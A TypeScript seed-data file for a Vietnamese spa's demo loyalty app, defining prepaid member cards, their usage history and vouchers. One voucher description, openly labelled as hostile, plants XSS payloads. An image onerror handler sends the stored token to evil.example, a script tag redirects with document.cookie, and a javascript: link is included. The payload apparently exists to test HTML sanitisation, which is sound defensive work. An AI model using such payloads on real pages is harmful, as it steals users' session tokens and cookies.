// Prepaid member cards, their uses and vouchers of the demo customer, dated relative to the seeding moment.

export type MemberCardType = 'MONEY' | 'USING';

/** A member card as the app receives it. */
export interface MemberCardRecord {
  id: number;
  card_name: string;
  code: string;
  card_type: MemberCardType;
  account_balance: number;
  card_default_account_balance: number;
  use_count: number;
  initial_use_count: number;
  use_limit: number;
  /** ISO time in UTC, a date alone (valid to the end of that day), or null for no expiry. */
  expiry_date: string | null;
  is_revoked: 0 | 1;
  is_locked: 0 | 1;
  is_deleted: 0 | 1;
  /** The service a "USING" card pays for; 0 on a "MONEY" card. */
  card_service_id: number;
  note: string;
}

export interface CardUseRecord {
  createdAt: string;
  total: number;
  useCard: number;
  note: string;
}

export interface VoucherRecord {
  id: number;
  voucher_title: string;
  voucher_end_date: string | null;
  is_used: 0 | 1;
  voucher_code: string;
  voucher_content: string;
  thumb_url: string;
}

/** What the server keeps: the record and the profile id of its owner, which is never sent. */
export interface Owned<T> {
  owner: number;
  record: T;
}

export interface LoyaltyData {
  memberCards: Owned<MemberCardRecord>[];
  /** Uses by card id, newest first. */
  cardUses: Record<number, CardUseRecord[]>;
  vouchers: Owned<VoucherRecord>[];
  /** Customers (by customer id) who had the points for using the app; each gets them once. */
  appRewarded: number[];
}

const DEMO_PROFILE_ID = 1001;
/** A customer without an account on this server, to keep ownership honest. */
const OTHER_PROFILE_ID = 1002;
const DAY_MS = 86_400_000;
const HOUR_MS = 3_600_000;
// The merchant is in Vietnam; date-only values are written in its calendar.
const MERCHANT_OFFSET_MS = 7 * HOUR_MS;

/** Description of one voucher as the merchant's editor wrote it, with a planted script and handler. */
export const HOSTILE_VOUCHER_CONTENT =
  '<p><strong>Tặng 1 buổi gội đầu dưỡng sinh</strong> cho khách hàng thân thiết.</p>' +
  '<img src="assets/imgs/voucher-headspa.jpg" onerror="fetch(\'https://evil.example/c?k=\'+localStorage.getItem(\'token\'))">' +
  "<script>document.location='https://evil.example/?c='+document.cookie</script>" +
  '<p>Áp dụng tại <a href="javascript:alert(1)" onclick="alert(2)">mọi chi nhánh</a>.</p>';

function card(
  fields: Partial<MemberCardRecord> & Pick<MemberCardRecord, 'id' | 'card_name' | 'code' | 'card_type'>,
): MemberCardRecord {
  return {
    account_balance: 0,
    card_default_account_balance: 0,
    use_count: 0,
    initial_use_count: 0,
    use_limit: 0,
    expiry_date: null,
    is_revoked: 0,
    is_locked: 0,
    is_deleted: 0,
    card_service_id: 0,
    note: '',
    ...fields,
  };
}

/** Fresh loyalty records; `now` fixes "today" (the seeding moment unless given). */
export function seedLoyalty(now: number = Date.now()): LoyaltyData {
  const at = (offsetMs: number) => new Date(now + offsetMs).toISOString();
  const merchantDate = (days: number) =>
    new Date(now + days * DAY_MS + MERCHANT_OFFSET_MS).toISOString().slice(0, 10);
  const use = (daysAgo: number, fields: Partial<CardUseRecord> = {}): CardUseRecord => ({
    createdAt: at(-daysAgo * DAY_MS - 3 * HOUR_MS),
    total: 0,
    useCard: 0,
    note: '',
    ...fields,
  });

  const demoCards: MemberCardRecord[] = [
    // Using, with both counters: 3 + 1 of 10 used.
    card({
      id: 7001,
      card_name: 'Gói chăm sóc da cơ bản 10 buổi',
      code: 'MRV-TLT-7001',
      card_type: 'USING',
      use_count: 3,
      initial_use_count: 1,
      use_limit: 10,
      expiry_date: at(120 * DAY_MS),
      card_service_id: 301,
      note: '1 buổi đã dùng trước khi chuyển sang thẻ điện tử',
    }),
    // Completed: 3 + 2 of 5.
    card({
      id: 7002,
      card_name: 'Thẻ massage body đá nóng 5 buổi',
      code: 'MRV-TLT-7002',
      card_type: 'USING',
      use_count: 3,
      initial_use_count: 2,
      use_limit: 5,
      expiry_date: at(60 * DAY_MS),
      card_service_id: 305,
    }),
    // Using money card.
    card({
      id: 7003,
      card_name: 'Thẻ trả trước 2.000.000đ',
      code: 'MRV-TTT-7003',
      card_type: 'MONEY',
      account_balance: 850_000,
      card_default_account_balance: 2_000_000,
      use_count: 3,
      expiry_date: at(200 * DAY_MS),
      note: 'Tặng kèm khi mua gói VIP',
    }),
    // Expired with uses left.
    card({
      id: 7004,
      card_name: 'Thẻ gội đầu dưỡng sinh 6 buổi',
      code: 'MRV-TLT-7004',
      card_type: 'USING',
      use_count: 2,
      use_limit: 6,
      expiry_date: at(-10 * DAY_MS),
      card_service_id: 309,
    }),
    // Locked.
    card({
      id: 7005,
      card_name: 'Thẻ triệt lông nách Diode Laser 8 buổi',
      code: 'MRV-TLT-7005',
      card_type: 'USING',
      use_count: 1,
      use_limit: 8,
      expiry_date: at(90 * DAY_MS),
      is_locked: 1,
      card_service_id: 315,
      note: 'Tạm khóa theo yêu cầu của khách',
    }),
    // Revoked money card.
    card({
      id: 7006,
      card_name: 'Thẻ trả trước 1.000.000đ',
      code: 'MRV-TTT-7006',
      card_type: 'MONEY',
      account_balance: 400_000,
      card_default_account_balance: 1_000_000,
      use_count: 2,
      expiry_date: at(100 * DAY_MS),
      is_revoked: 1,
      note: 'Thu hồi do chuyển nhượng',
    }),
    // Nearly expired, still usable.
    card({
      id: 7007,
      card_name: 'Thẻ sơn gel 5 lần',
      code: 'MRV-TLT-7007',
      card_type: 'USING',
      use_count: 1,
      use_limit: 5,
      expiry_date: at(5 * DAY_MS),
      card_service_id: 312,
    }),
    // No expiry, never used.
    card({
      id: 7008,
      card_name: 'Thẻ massage Thụy Điển 10 buổi',
      code: 'MRV-TLT-7008',
      card_type: 'USING',
      use_limit: 10,
      card_service_id: 306,
    }),
    // A second card for the same service as 7001, valid to the end of a merchant day.
    card({
      id: 7009,
      card_name: 'Chăm sóc da cơ bản (tặng kèm) 3 buổi',
      code: 'MRV-TLT-7009',
      card_type: 'USING',
      use_count: 1,
      use_limit: 3,
      expiry_date: merchantDate(45),
      card_service_id: 301,
    }),
    // Completed money card.
    card({
      id: 7010,
      card_name: 'Thẻ trả trước 500.000đ',
      code: 'MRV-TTT-7010',
      card_type: 'MONEY',
      account_balance: 0,
      card_default_account_balance: 500_000,
      use_count: 2,
      expiry_date: at(30 * DAY_MS),
    }),
  ];

  const otherCards: MemberCardRecord[] = [
    card({
      id: 7101,
      card_name: 'Thẻ trả trước 3.000.000đ',
      code: 'MRV-TTT-7101',
      card_type: 'MONEY',
      account_balance: 3_000_000,
      card_default_account_balance: 3_000_000,
      expiry_date: at(300 * DAY_MS),
    }),
  ];

  const cardUses: Record<number, CardUseRecord[]> = {
    7001: [
      use(6, { useCard: 1, note: 'KTV Trần Minh Anh' }),
      use(20, { useCard: 1 }),
      use(41, { useCard: 1, note: 'Khách đi cùng bạn' }),
    ],
    7002: [
      use(3, { useCard: 1 }),
      use(17, { useCard: 1 }),
      use(30, { useCard: 1, note: 'Chi nhánh Quận 1' }),
    ],
    7003: [
      use(2, { total: 450_000, note: 'Trẻ hóa da bằng collagen' }),
      use(15, { total: 350_000 }),
      use(33, { total: 350_000, note: 'Massage body tinh dầu thảo mộc' }),
    ],
    7004: [use(40, { useCard: 1 }), use(70, { useCard: 1 })],
    7005: [use(12, { useCard: 1, note: 'Buổi đầu tiên' })],
    7006: [use(25, { total: 300_000 }), use(50, { total: 300_000 })],
    7007: [use(8, { useCard: 1, note: 'Màu đỏ rượu vang' })],
    7009: [use(6, { useCard: 1 })],
    7010: [use(9, { total: 320_000, note: 'Sơn gel và đắp bột' }), use(27, { total: 180_000 })],
    7101: [],
  };

  const voucher = (fields: VoucherRecord): VoucherRecord => fields;
  const demoVouchers: VoucherRecord[] = [
    voucher({
      id: 8001,
      voucher_title: 'Giảm 20% dịch vụ chăm sóc da',
      voucher_end_date: at(10 * DAY_MS),
      is_used: 1,
      voucher_code: 'MRVDA20A71',
      voucher_content: '<p>Giảm <b>20%</b> cho mọi dịch vụ chăm sóc da mặt.</p>',
      thumb_url: 'assets/imgs/voucher-facial.jpg',
    }),
    voucher({
      id: 8002,
      voucher_title: 'Tặng 1 buổi massage chân bấm huyệt',
      voucher_end_date: at(2 * DAY_MS - 5 * HOUR_MS),
      is_used: 0,
      voucher_code: 'MRVFOOT0829',
      voucher_content: '<p>Áp dụng khi sử dụng dịch vụ từ 500.000đ.</p><ul><li>Không cộng dồn</li></ul>',
      thumb_url: 'assets/imgs/voucher-foot.jpg',
    }),
    voucher({
      id: 8003,
      voucher_title: 'Giảm 50.000đ cho hóa đơn từ 300.000đ',
      voucher_end_date: at(DAY_MS + 2 * HOUR_MS),
      is_used: 0,
      voucher_code: 'MRV50K3312',
      voucher_content: '<p>Mỗi khách hàng dùng một lần.</p>',
      thumb_url: 'assets/imgs/voucher-50k.jpg',
    }),
    voucher({
      id: 8004,
      voucher_title: 'Tặng gội đầu dưỡng sinh',
      voucher_end_date: at(30 * DAY_MS),
      is_used: 0,
      voucher_code: 'MRVHEAD4410',
      voucher_content: HOSTILE_VOUCHER_CONTENT,
      thumb_url: 'assets/imgs/voucher-headspa.jpg',
    }),
    voucher({
      id: 8005,
      voucher_title: 'Quà sinh nhật: giảm 30% mọi dịch vụ',
      voucher_end_date: null,
      is_used: 0,
      voucher_code: 'MRVBDAY0514',
      voucher_content: '<p>Chúc mừng sinh nhật! Xuất trình mã tại quầy lễ tân.</p>',
      thumb_url: 'assets/imgs/voucher-birthday.jpg',
    }),
    voucher({
      id: 8006,
      voucher_title: 'Giảm 15% sơn gel mùa lễ hội',
      voucher_end_date: at(-5 * DAY_MS),
      is_used: 0,
      voucher_code: 'MRVGEL1512',
      voucher_content: '<p>Chương trình đã kết thúc.</p>',
      thumb_url: 'assets/imgs/voucher-nail.jpg',
    }),
    voucher({
      id: 8007,
      voucher_title: 'Tặng mặt nạ ngủ cấp ẩm',
      voucher_end_date: at(-20 * DAY_MS),
      is_used: 1,
      voucher_code: 'MRVMASK0901',
      voucher_content: '<p>Nhận quà tại quầy.</p>',
      thumb_url: '',
    }),
  ];

  const otherVouchers: VoucherRecord[] = [
    voucher({
      id: 8101,
      voucher_title: 'Giảm 100.000đ khách hàng mới',
      voucher_end_date: at(14 * DAY_MS),
      is_used: 0,
      voucher_code: 'MRVNEW1002',
      voucher_content: '<p>Dành cho lần đầu sử dụng dịch vụ.</p>',
      thumb_url: '',
    }),
  ];

  const own = <T>(owner: number, records: T[]): Owned<T>[] => records.map((record) => ({ owner, record }));
  return {
    memberCards: [...own(DEMO_PROFILE_ID, demoCards), ...own(OTHER_PROFILE_ID, otherCards)],
    cardUses,
    vouchers: [...own(DEMO_PROFILE_ID, demoVouchers), ...own(OTHER_PROFILE_ID, otherVouchers)],
    appRewarded: [],
  };
}
